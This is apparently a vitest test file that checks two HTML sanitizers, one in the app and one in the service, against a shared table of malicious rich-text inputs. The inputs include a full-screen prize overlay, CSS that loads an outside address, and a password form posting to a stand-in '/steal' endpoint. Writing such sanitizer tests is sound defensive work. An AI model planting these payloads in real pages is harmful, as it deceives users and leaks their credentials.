// One table for both cleaners of rich text: the service's, before a body is stored, and the
// app's, before a body is shown. Whatever reaches the app uncleaned is held to what the
// service would have kept.
import { describe, expect, it } from 'vitest';
import { JSDOM } from 'jsdom';
import createDOMPurify from 'dompurify';
import { sanitizeRichText, type Purifier } from '@/components/rich-text/sanitize';
import { sanitizeArticle } from '../../server/core/sanitize';

const purify = createDOMPurify(new JSDOM('').window as unknown as Parameters<typeof createDOMPurify>[0]) as Purifier;

const CLEANERS: [string, (html: string) => string][] = [
  ['app', (html) => sanitizeRichText(html, purify, 'https://app.example.invalid')],
  ['service', sanitizeArticle],
];

/** an input, what must survive, what must not */
const CASES: [string, string, RegExp[], RegExp[]][] = [
  [
    'a fixed layer over the whole screen',
    '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">点此领奖</div>',
    [/点此领奖/],
    [/position|inset|z-index|background/],
  ],
  ['a page widened past its column', '<p style="width:2600px;min-width:2600px">宽</p>', [/宽/], [/width/]],
  ['a body moved off its place', '<p style="margin-left:-9999px;transform:scale(40)">移</p>', [/移/], [/margin|transform/]],
  [
    'colour, alignment and weight',
    '<p style="color:#1a7a6a;text-align:center;font-weight:bold">正文</p>',
    [/color:\s*#1a7a6a/, /text-align:\s*center/, /font-weight:\s*bold/],
    [],
  ],
  [
    'allowed and unsafe styles mixed',
    '<span style="color: red; position: absolute; top: 0; font-style: italic">混</span>',
    [/color:\s*red/, /font-style:\s*italic/, /混/],
    [/position|top/],
  ],
  // after some text, so that the parser keeps it in the body
  ['a style sheet inside the body', '<p>前文</p><style>p { display: none }</style><p>后文</p>', [/前文/, /后文/], [/<style|display/]],
  ['a colour that loads an address', '<p style="background-color:url(https://example.invalid/x.png)">图</p>', [/图/], [/url\(|background/]],
  [
    'a form with inputs',
    '<form action="https://example.invalid/steal" method="post"><input name="pwd" type="password"><select><option>甲</option></select><button type="submit">提交</button></form><p>后文</p>',
    [/后文/],
    [/<form|<input|<button|<select|<option|action=/],
  ],
];

describe.each(CLEANERS)('the %s cleaner', (_who, clean) => {
  it.each(CASES)('%s', (_name, html, keeps, drops) => {
    const out = clean(html);
    for (const re of keeps) expect(out).toMatch(re);
    for (const re of drops) expect(out).not.toMatch(re);
  });
});
